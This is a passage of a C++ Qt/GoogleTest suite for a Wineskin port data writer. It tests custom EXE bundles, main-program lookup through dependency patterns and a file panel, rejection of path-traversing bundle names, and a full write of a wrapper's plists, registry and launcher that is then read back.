    EXPECT_EQ(editorPlist.value(qs("use start.exe")), QVariant(1));
    EXPECT_EQ(editorPlist.value(qs("Program Flags")), QVariant(qs("-template")));
    EXPECT_EQ(editorPlist.value(qs("Resolution")), QVariant(qs("novdx15sleep0")));
    EXPECT_EQ(editorPlist.value(qs("Use RandR")), QVariant(1));
    EXPECT_EQ(editorPlist.value(qs("Fullscreen")), QVariant(0));
    EXPECT_EQ(editorPlist.value(qs("Fullscreen")).typeId(), QMetaType::Int);
    EXPECT_EQ(readText(driveC + qs("/execEditor.bat")), qs("\"D:/Tools/editor.exe\" C:\\editor.txt -w"));
    EXPECT_EQ(rawLink(folder + qs("/Editor.app")), qs("Game.app/Editor.app"));
    WineFixture::runInPrefix(wrapper + qs("/Contents/Resources"), {qs("cmd"), qs("/c"), qs("C:\\execEditor.bat")});
    EXPECT_TRUE(readText(driveC + qs("/editor.txt")).contains(qs("arg=-w"))) << qPrintable(readText(driveC + qs("/editor.txt")));

    const QVariantMap setup = plistAt(wrapper + qs("/Setup.app/Contents/Info.plist.cexe"));
    EXPECT_EQ(setup.value(qs("Program Name and Path")), QVariant(qs("/Games/setup.msi")));
    EXPECT_EQ(setup.value(qs("use start.exe")), QVariant(1));

    // A plain folder where the alias would go is kept; names that aren't one
    // bundle name, or that are the settings application's, make nothing.
    EXPECT_TRUE(QFileInfo(wrapper + qs("/Blocked.app/Contents/Info.plist.cexe")).isFile());
    EXPECT_FALSE(isLink(folder + qs("/Blocked.app")));
    EXPECT_TRUE(QFileInfo(folder + qs("/Blocked.app/inside")).isDir());
    EXPECT_FALSE(QFileInfo::exists(folder + qs("/Evil.app")));
    EXPECT_FALSE(QFileInfo::exists(wrapper + qs("/Evil.app")));
    EXPECT_TRUE(QFileInfo(wrapper + qs("/Wineskin.app/Contents/Resources/CustomEXE.app")).isDir());
    EXPECT_TRUE(message.contains(qs("\"../Evil\""))) << qPrintable(message);
    EXPECT_TRUE(message.contains(qs("\"Wineskin\"")));

    const QString appDefaults = wineQuery(wrapper, qs("HKCU\\Software\\Wine\\AppDefaults"));
    EXPECT_TRUE(appDefaults.contains(qs("AppDefaults\\game.exe"), Qt::CaseInsensitive)) << qPrintable(appDefaults);
    EXPECT_TRUE(hasValue(appDefaults, qs("Version"), qs("REG_SZ"), qs("winxp")));
    EXPECT_TRUE(hasValue(appDefaults, qs("Version"), qs("REG_SZ"), qs("win98")));

    // Writing again replaces the bundle; an alias to elsewhere, even a dangling one, is made anew.
    ASSERT_TRUE(QFile::remove(folder + qs("/Editor.app")));
    ASSERT_TRUE(QFile::link(qs("Nowhere.app/Editor.app"), folder + qs("/Editor.app")));
    ASSERT_TRUE(AtomicFile::writeData(editor + qs("/stale.txt"), "old"));
    EXPECT_EQ(NSWineskinPortDataWriter::addCustomExe(exes[1].toMap(), wrapper, true), editor);
    EXPECT_FALSE(QFileInfo::exists(editor + qs("/stale.txt")));
    EXPECT_EQ(rawLink(folder + qs("/Editor.app")), qs("Game.app/Editor.app"));

    // Without the template the old bundle stays as it was.
    ASSERT_TRUE(QRXFileManager::moveItemAtPath(wrapper + qs("/Wineskin.app/Contents/Resources/CustomEXE.app"), folder + qs("/template")));
    QVariantMap renamed = exes[1].toMap();
    renamed.insert(qs("path"), qs("C:/other.exe"));
    EXPECT_EQ(NSWineskinPortDataWriter::addCustomExe(renamed, wrapper, true), editor);
    EXPECT_EQ(plistAt(editor + qs("/Contents/Info.plist.cexe")).value(qs("Program Name and Path")), QVariant(qs("/execEditor.bat")));
}

TEST_F(WriterWineTest, TheMainProgramFoundThroughDependenciesPatternsAndThePanel)
{
    const QString wrapper = makePort(qs("Paths"));
    ASSERT_FALSE(wrapper.isEmpty());
    const QString driveC = wrapper + qs("/Contents/Resources/drive_c");
    ASSERT_TRUE(QDir().mkpath(driveC + qs("/Program Files (x86)/Game")));
    ASSERT_TRUE(AtomicFile::writeData(driveC + qs("/Program Files (x86)/Game/game.exe"), "MZ"));
    useDependencyCatalogue(R"([{"name":"Steam","runnable-path":"%ProgramFiles%/Steam/Steam.exe",
                               "runnable-path-flags":["-no-cef-sandbox","-silent"]}])");
    auto port = NSPortManager::managerForPortAtPath(wrapper);

    EXPECT_TRUE(NSWineskinPortDataWriter::setMainExeDataAtPort(*port, {{qs("path"), qs("\"C:/Program Files (x86)/Steam/Steam.exe\" -SILENT")}}, true));
    EXPECT_EQ(port->plistObjectForKey(qs("Program Flags")), QVariant(qs("-no-cef-sandbox -SILENT")));
    EXPECT_TRUE(NSWineskinPortDataWriter::setMainExeDataAtPort(*port, {{qs("path"), qs("C:/Program Files*/Game/*.exe")}}, true));
    EXPECT_EQ(port->plistObjectForKey(qs("Program Name and Path")), QVariant(qs("/Program Files (x86)/Game/game.exe")));

    // Without a program yet, the user picks it, from a background thread only.
    QList<QRXFilePanelRequest> panels;
    const QRXFilePanel::ScopedResponder panelResponder([&](const QRXFilePanelRequest &panel) {
        panels.append(panel);
        return QStringList{driveC + qs("/Program Files (x86)/Game/game.exe")};
    });
    const QVariantMap nothing{{qs("name"), qs("Chooser")}, {qs("path"), qs("C:/nothing.exe")}};
    EXPECT_TRUE(NSWineskinPortDataWriter::setMainExeDataAtPort(*port, nothing, false));
    EXPECT_TRUE(panels.isEmpty());
    EXPECT_EQ(port->plistObjectForKey(qs("Program Name and Path")), QVariant(qs("/nothing.exe")));

    auto inBackground = [&](bool allowNothingExe) {
        std::atomic<bool> done{false};
        std::thread worker([&] {
            EXPECT_TRUE(NSWineskinPortDataWriter::setMainExeDataAtPort(*port, nothing, allowNothingExe));
            done = true;
        });
        EXPECT_TRUE(processEventsUntil([&] { return done.load(); }));
        worker.join();
    };
    inBackground(true);
    EXPECT_TRUE(panels.isEmpty());
    inBackground(false);
    ASSERT_EQ(panels.size(), 1);
    EXPECT_EQ(panels[0].title, qs("Select the EXE of Chooser"));
    EXPECT_FALSE(panels[0].allowsMultipleSelection);
    EXPECT_FALSE(panels[0].canChooseDirectories);
    EXPECT_TRUE(panels[0].treatsPackagesAsDirectories);
    EXPECT_EQ(panels[0].allowedFileTypes, (QStringList{qs("exe"), qs("EXE"), qs("bat"), qs("BAT"), qs("msi"), qs("MSI")}));
    EXPECT_EQ(QFileInfo(panels[0].directory).canonicalFilePath(), QFileInfo(driveC).canonicalFilePath());
    EXPECT_EQ(port->plistObjectForKey(qs("Program Name and Path")), QVariant(qs("/Program Files (x86)/Game/game.exe")));
}

TEST_F(WriterWineTest, AFullWriteReadsBackFromTheWrapper)
{
    const QString wrapper = makePort(qs("Full"));
    ASSERT_FALSE(wrapper.isEmpty());
    const QString prefix = wrapper + qs("/Contents/Resources");
    ASSERT_TRUE(QDir().mkpath(prefix + qs("/drive_d/Game")));
    ASSERT_TRUE(QFile::copy(kWinPrograms + qs("/writefile.exe"), prefix + qs("/drive_d/Game/game.exe")));

    const auto portData = NSWineskinPortData::initWithDictionary(
        QVariantMap{
            {qs("Engine"), qs("WS11Wine5.0")},
            {qs("Source"), qs("Steam")},
            {qs("Decorate"), false},
            {qs("Direct3D Boost"), true},
            {qs("Close port nicely"), true},
            {qs("Drives"), QVariantList{drive("D", "hd", "../drive_d")}},
            {qs("Extensions"), QVariantList{extension("sav", "D:/Game/game.exe \"%1\"")}},
            {qs("WrapperMenu"), QVariantList{menuEntry("App", "Settings", "wine \"D:\\Game\\game.exe\" \"C:\\settings.txt\"")}},
            {qs("Overrides"), QVariantList{qs("[Software\\\\Wine\\\\DllOverrides]\n\"d3dx9_43\"=\"native\"")}},
            {qs("EXEs"), QVariantList{QVariantMap{{qs("main"), 1}, {qs("name"), qs("Full")}, {qs("version"), qs("2.0")},
                                                  {qs("path"), qs("\"D:/Game/game.exe\" C:\\ran.txt -fast")},
                                                  {qs("compatibility"), qs("Windows 7")}, {qs("automatic"), 1}}}},
        },
        {}, false, false);
    ASSERT_TRUE(portData);

    const QString banner = wrapper + qs("/Wineskin.app/Contents/Resources/WineskinBanner.jpg");
    ASSERT_TRUE(AtomicFile::writeData(banner, "the wrapper tool's own banner"));

    auto port = NSPortManager::managerForPortAtPath(wrapper);
    QString message;
    EXPECT_TRUE(NSWineskinPortDataWriter::addTarvelinBannerAtPort(*port));
    EXPECT_TRUE(NSWineskinPortDataWriter::addThiefSecurityFilesAtPort(*port));
    EXPECT_TRUE(NSWineskinPortDataWriter::saveCloseSafely(portData->closePortNicely() ? 1 : 0, *port));
    EXPECT_TRUE(NSWineskinPortDataWriter::saveCopyrightsAtPort(*port));
    EXPECT_TRUE(NSWineskinPortDataWriter::saveMacDriver(portData->useMacDriver(), *port));
    EXPECT_TRUE(NSWineskinPortDataWriter::saveDirect3DBoost(portData->useDirect3DBoost(), portData->engine(), *port));
    EXPECT_TRUE(NSWineskinPortDataWriter::saveDecorateWindow(portData->decorateWindows(), *port));
    EXPECT_TRUE(NSWineskinPortDataWriter::saveWineskinWrapperMenuForPort(*portData, *port, &message));
    ASSERT_TRUE(NSWineskinPortDataWriter::saveDrives(portData->drives(), *port, &message));
    EXPECT_TRUE(NSWineskinPortDataWriter::saveExtensions(portData->supportedExtensions(), *port, &message));
    EXPECT_TRUE(NSWineskinPortDataWriter::saveEXEs(portData->exes(), *port, false, &message));
    ASSERT_TRUE(NSWineskinPortDataWriter::saveUserOverrides(QVariantList(portData->overrides().cbegin(), portData->overrides().cend()), *port));
    ASSERT_TRUE(NSWineskinPortDataWriter::removeFromRegistryAppsThatRunAutomaticallyOnWrapperStartupAtPort(*port));
    EXPECT_TRUE(message.isEmpty()) << qPrintable(message);

    // Straight from the files.
    const QVariantMap plist = plistAt(wrapper + qs("/Contents/Info.plist"));
    EXPECT_EQ(plist.value(qs("CFBundleName")), QVariant(qs("Full")));
    EXPECT_EQ(plist.value(qs("CFBundleShortVersionString")), QVariant(qs("2.0")));
    EXPECT_EQ(plist.value(qs("Program Name and Path")), QVariant(qs("/execFull.bat")));
    EXPECT_EQ(plist.value(qs("use start.exe")), QVariant(1));
    // The batch file carries the flags; the old ones stay.
    EXPECT_EQ(plist.value(qs("Program Flags")), QVariant(qs("-master")));
    EXPECT_EQ(plist.value(qs("Resolution")), QVariant(qs("novdx24sleep0")));
    EXPECT_EQ(plist.value(qs("Use RandR")), QVariant(1));
    EXPECT_EQ(plist.value(qs("Associations")), QVariant(qs("sav htm html txt url zip")));
    EXPECT_EQ(rawLink(prefix + qs("/dosdevices/d:")), qs("../drive_d"));
    EXPECT_EQ(rawLink(prefix + qs("/dosdevices/c:")), qs("../drive_c"));
    QFile shipped(AppInfo::resourcesFolder() + qs("/WineskinBanner.jpg"));
    ASSERT_TRUE(shipped.open(QIODevice::ReadOnly));
    QFile copied(banner);
    ASSERT_TRUE(copied.open(QIODevice::ReadOnly));
    EXPECT_EQ(copied.readAll(), shipped.readAll());
    EXPECT_TRUE(QFileInfo(wrapper + qs("/.marrowgate")).isFile());
    EXPECT_TRUE(QFileInfo(prefix + qs("/drive_c/windows/system32/.etagworram")).isFile());
    EXPECT_TRUE(readText(wrapper + qs("/Contents/Resources/WineskinMenuScripts/WineskinQuitScript")).contains(qs("\nwineskinAppChoice=2\n")));
    EXPECT_TRUE(readText(prefix + qs("/English.lproj/InfoPlist.strings")).contains(qs("NSHumanReadableCopyright = \"Ported with Marrowgate\";")));
    EXPECT_EQ(readText(wrapper + qs("/Contents/Resources/WineskinMenuScripts/AppEntry1--Settings")).section(QLatin1Char('\n'), -1),
              qs("wine 'D:\\Game\\game.exe' 'C:\\settings.txt'"));

    auto user = NSWineRegistry::registriesFromFileAtPath(prefix + qs("/user.reg"));
    auto system = NSWineRegistry::registriesFromFileAtPath(prefix + qs("/system.reg"));
    EXPECT_EQ(user->getValueForKey(qs("csmt"), qs("[Software\\\\Wine\\\\Direct3D]")), qs("dword:00000001"));
    EXPECT_EQ(user->getStringValueForKey(qs("Graphics"), qs("[Software\\\\Wine\\\\Drivers]")), qs("x11"));
    EXPECT_EQ(user->getStringValueForKey(qs("Managed"), qs("[Software\\\\Wine\\\\X11 Driver]")), qs("N"));
    EXPECT_EQ(user->getStringValueForKey(qs("d3dx9_43"), qs("[Software\\\\Wine\\\\DllOverrides]")), qs("native"));
    EXPECT_EQ(user->getStringValueForKey(qs("Version"), qs("[Software\\\\Wine\\\\AppDefaults\\\\game.exe]")), qs("win7"));
    EXPECT_TRUE(user->registryEntriesWithHeader(qs("[Software\\\\Microsoft\\\\Windows\\\\CurrentVersion\\\\Run]")).isEmpty());
    EXPECT_EQ(system->getStringValueForKey(qs("d:"), qs("[Software\\\\Wine\\\\Drives]")), qs("hd"));
    EXPECT_EQ(system->getStringValueForKey(QString(), qs("[Software\\\\Classes\\\\savfile\\\\shell\\\\open\\\\command]")),
              qs("D:\\\\Game\\\\game.exe \\\"%1\\\""));

    // The wrapper's own launcher runs the main program through its batch file,
    // and the program sees the graphics driver written for it.
    const QRXTaskResult run = QRXTask::run({wrapper + qs("/Contents/MacOS/WineskinLauncher")});
    const QString ran = readText(prefix + qs("/drive_c/ran.txt"));
    EXPECT_TRUE(ran.contains(qs("arg=-fast"))) << qPrintable(run.output) << qPrintable(ran);
    EXPECT_TRUE(ran.contains(qs("graphics=x11")));
}
